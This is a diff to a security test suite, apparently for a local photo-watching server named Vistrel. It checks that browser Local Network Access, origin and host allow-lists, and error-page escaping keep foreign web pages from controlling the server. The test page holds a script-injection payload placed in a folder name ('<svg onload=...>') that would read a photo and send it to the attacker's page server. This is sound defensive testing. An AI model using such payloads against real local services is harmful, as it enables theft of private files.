@@ -5,14 +5,21 @@
 
 The page is served on loopback but counted by Chromium as a public address
 (--ip-address-space-overrides), so that Local Network Access applies to it as to a page on the
-internet. Vistrel runs with allow-origin set to the page's origin. Three runs:
+internet. Vistrel runs with allow-origin set to the page's origin (and allow-host set to a name
+Chromium resolves to loopback). Five runs:
 
   1. the policy LocalNetworkAccessAllowedForUrls lists the page's origin: "/start" through <img>,
      a photo written into the folder, "/image" read through <img> and through fetch: the photo
      arrives;
   2. the same page from another origin (also listed in the policy, so that only Vistrel stands in
      its way): "/stop" and "/image" get nothing, and the watch and its photo stay;
-  3. without the policy: the browser blocks the page's requests before they leave it, and Vistrel
+  3. the foreign page's <img> to Vistrel by that name, over plain HTTP where browsers send no fetch
+     metadata (with its Referer and without any): "/stop" and "/image" get nothing, and the watch
+     stays;
+  4. a second Vistrel without any settings, watching: a foreign page loads a "/start" on a missing
+     folder whose name carries a script into a frame (as a top-level navigation would): the error
+     answer shows it as text, no script runs in Vistrel's origin and no photo leaves;
+  5. without the policy: the browser blocks the page's requests before they leave it, and Vistrel
      sees none of them.
 
 The page reports what it saw to its own server. Every wait is bounded; the policy file is removed
@@ -41,11 +48,12 @@ PAGE = """<!doctype html>
 <script>
 const vistrel = "http://127.0.0.1:%(vistrel_port)d";
 const report = (what) => fetch("/report?" + new URLSearchParams(what)).catch(() => {});
-const image = (path) => new Promise((done) => {
+const image = (path, base = vistrel, referrerPolicy = "") => new Promise((done) => {
   const img = new Image();
+  img.referrerPolicy = referrerPolicy;
   img.onload = () => done({loaded: true, width: img.naturalWidth});
   img.onerror = () => done({loaded: false, width: 0});
-  img.src = vistrel + path + (path.includes("?") ? "&" : "?") + "nocache=" + Math.random();
+  img.src = base + path + (path.includes("?") ? "&" : "?") + "nocache=" + Math.random();
 });
 const sleep = (ms) => new Promise((done) => setTimeout(done, ms));
 async function run() {
@@ -70,6 +78,30 @@ async function run() {
     } catch (error) {
       await report({step: "fetch", status: 0, error: String(error)});
     }
+  } else if (mode === "named") {
+    // By a name: no trustworthy address, so no fetch metadata and no Origin for an <img>.
+    const named = "http://camera-pc.test:%(vistrel_port)d";
+    for (const policy of ["", "no-referrer"]) {
+      const stop = await image("/stop", named, policy);
+      await report({step: "named-stop" + policy, loaded: stop.loaded, width: stop.width});
+      const photo = await image("/image?index=0", named, policy);
+      await report({step: "named-img" + policy, loaded: photo.loaded, width: photo.width});
+    }
+  } else if (mode === "navigate") {
+    // A folder name that would run a script in Vistrel's origin: it reads the photo same-origin
+    // and sends it to this page's server.
+    let ran = false;
+    window.addEventListener("message", () => { ran = true; });
+    const steal = "fetch('/image?index=0').then(r=>r.blob()).then(b=>fetch('" + location.origin +
+        "/report?step=stolen&bytes='+b.size))";
+    const dir = "/missing/<svg onload=\\"parent.postMessage('ran','*');" + steal + "\\">";
+    const frame = document.createElement("iframe");
+    const loaded = new Promise((done) => { frame.onload = done; });
+    frame.src = vistrel + "/start?dir=" + encodeURIComponent(dir);
+    document.documentElement.appendChild(frame);
+    await loaded;
+    await sleep(2000);  // what the frame's script would send is on its way by then
+    await report({step: "navigated", ran: ran});
   } else {
     const stop = await image("/stop");
     await report({step: "stop", loaded: stop.loaded, width: stop.width});
@@ -185,7 +217,8 @@ class Browser:
             ["chromium", "--headless", "--no-sandbox", "--disable-gpu", "--disable-quic",
              "--no-first-run", "--disable-background-networking", "--disable-component-update",
              "--disable-sync", f"--user-data-dir={self.profile}",
-             f"--ip-address-space-overrides={overrides}", url],
+             f"--ip-address-space-overrides={overrides}",
+             "--host-resolver-rules=MAP camera-pc.test 127.0.0.1", url],
             stdout=self.log, stderr=self.log, stdin=subprocess.DEVNULL, start_new_session=True)
 
     def close(self):
@@ -203,11 +236,12 @@ class Browser:
 
 
 class Vistrel:
-    def __init__(self, executable, work, port, allowed_origin):
+    def __init__(self, executable, work, port, settings, name="vistrel", origin=None):
         self.port = port
-        folder = os.path.join(work, "vistrel")
+        self.origin = origin  # what its own requests name, where allow-origin is set
+        folder = os.path.join(work, name)
         os.makedirs(os.path.join(folder, "config"))
-        self.stderr_path = os.path.join(work, "vistrel.log")
+        self.stderr_path = os.path.join(work, name + ".log")
         environment = dict(os.environ, QT_QPA_PLATFORM="offscreen",
                            VISTREL_SYSTEM_CONFIG=os.path.join(folder, "none.conf"),
                            XDG_CONFIG_HOME=os.path.join(folder, "config"),
@@ -216,8 +250,8 @@ class Vistrel:
         environment.pop("WAYLAND_DISPLAY", None)
         self.stderr = open(self.stderr_path, "wb")
         self.process = subprocess.Popen(
-            [executable, "--port", str(self.port), "--listen", "127.0.0.1",
-             "--data-dir", os.path.join(folder, "data"), "--allow-origin", allowed_origin],
+            [executable, "--port", str(self.port), "--data-dir", os.path.join(folder, "data")] +
+            settings,
             stdout=subprocess.DEVNULL, stderr=self.stderr, stdin=subprocess.DEVNULL)
         deadline = time.monotonic() + PATIENCE
         while "Vistrel已启动" not in self.text():
@@ -240,14 +274,18 @@ class Vistrel:
             text = now
         return text
 
-    def image(self, index):
+    def get(self, target):
+        origin = f"Origin: {self.origin}\r\n" if self.origin else ""
         with socket.create_connection(("127.0.0.1", self.port), timeout=30) as s:
-            s.sendall(f"GET /image?index={index} HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\n".encode())
+            s.sendall(f"GET {target} HTTP/1.1\r\nHost: 127.0.0.1\r\n{origin}\r\n".encode())
             answer = b""
             while chunk := s.recv(65536):
                 answer += chunk
         head, _, body = answer.partition(b"\r\n\r\n")
         return head.split(b"\r\n")[0].decode(), body
+
+    def image(self, index):
+        return self.get(f"/image?index={index}")
 
     def close(self):
         self.process.terminate()
@@ -278,6 +316,14 @@ def expect(condition, what):
         failures.append(what)
 
 
+def expect_untouched(vistrel):
+    """The watch the allowed page started goes on, with its photo."""
+    status, body = vistrel.image(0)
+    expect(status.endswith("200 OK") and jpeg_width(body) == 640,
+           "the watch and its photo are still there")
+    expect("停止监视本地文件夹" not in vistrel.text(), "nothing was stopped")
+
+
 def write_policy(folder, origins):
     os.makedirs(folder, exist_ok=True)
     path = os.path.join(folder, POLICY_FILE)
@@ -305,11 +351,16 @@ def main():
         # Two page servers stand for the clinic's page and a foreign one; Vistrel allows the first.
         vistrel_port = free_port()
         camera, foreign = PageServer(vistrel_port), PageServer(vistrel_port)
-        vistrel = Vistrel(executable, work, vistrel_port, camera.origin)
-        public = [camera.port, foreign.port]
+        vistrel = Vistrel(executable, work, vistrel_port,
+                          ["--listen", "127.0.0.1", "--allow-origin", camera.origin,
+                           "--allow-host", "camera-pc.test"], origin=camera.origin)
+        # A second Vistrel as installed, without any settings, and the hostile page that uses it.
+        open_port = free_port()
+        hostile = PageServer(open_port)
+        public = [camera.port, foreign.port, hostile.port]
 
         print(f"Chromium with the policy: the page at {camera.origin}")
-        write_policy(policy_folder, [camera.origin, foreign.origin])
+        write_policy(policy_folder, [camera.origin, foreign.origin, hostile.origin])
         url = f"{camera.origin}/page.html?mode=drive&dir={urllib.parse.quote(watched)}"
         browser = Browser(url, public, work)
         try:
@@ -342,10 +393,37 @@ def main():
         found = foreign.step("fetch")
         expect(found is not None and found.get("status") == "0",
                f"fetch gets nothing ({found})")
-        status, body = vistrel.image(0)
-        expect(status.endswith("200 OK") and jpeg_width(body) == 640,
-               "the watch and its photo are still there")
-        expect("停止监视本地文件夹" not in vistrel.text(), "nothing was stopped")
+        expect_untouched(vistrel)
+
+        print(f"Chromium with the policy: the page at {foreign.origin} by the name camera-pc.test")
+        foreign.reset()
+        show(foreign, work, "named", watched, public)
+        expect(foreign.step("done") is not None, "the page finished")
+        for policy in ("", "no-referrer"):
+            for step in ("named-stop", "named-img"):
+                found = foreign.step(step + policy)
+                expect(found is not None and found.get("loaded") == "false",
+                       f"{step} with referrerpolicy \"{policy}\" gets nothing ({found})")
+        expect_untouched(vistrel)
+
+        print(f"Chromium with the policy: a page at {hostile.origin} and Vistrel without settings")
+        unsafe = Vistrel(executable, work, open_port, [], name="vistrel-open")
+        status, _ = unsafe.get(f"/start?dir={urllib.parse.quote(watched)}")
+        expect(status.endswith("200 OK"), "the second Vistrel watches")
+        status, body = unsafe.get("/start?dir=" + urllib.parse.quote("/missing/<svg onload=x>"))
+        expect(status.endswith("500 Internal Server Error") and b"&lt;svg onload=x&gt;" in body
+               and b"<svg" not in body, f"its error answer carries the folder as text ({body!r})")
+        # The failed restart ended the watch: a watch runs again, so that the page's start fails
+        # the same way (a start without a running watch answers 404 instead).
+        status, _ = unsafe.get(f"/start?dir={urllib.parse.quote(watched)}")
+        expect(status.endswith("200 OK"), "the second Vistrel watches again")
+        show(hostile, work, "navigate", watched, public)
+        found = hostile.step("navigated")
+        expect(found is not None and found.get("ran") == "false",
+               f"no script ran in Vistrel's origin ({found})")
+        expect(hostile.step("stolen") is None, f"no photo left ({hostile.step('stolen')})")
+        unsafe.close()
+        hostile.close()
 
         print(f"Chromium without the policy: the page at {camera.origin}")
         os.remove(os.path.join(policy_folder, POLICY_FILE))
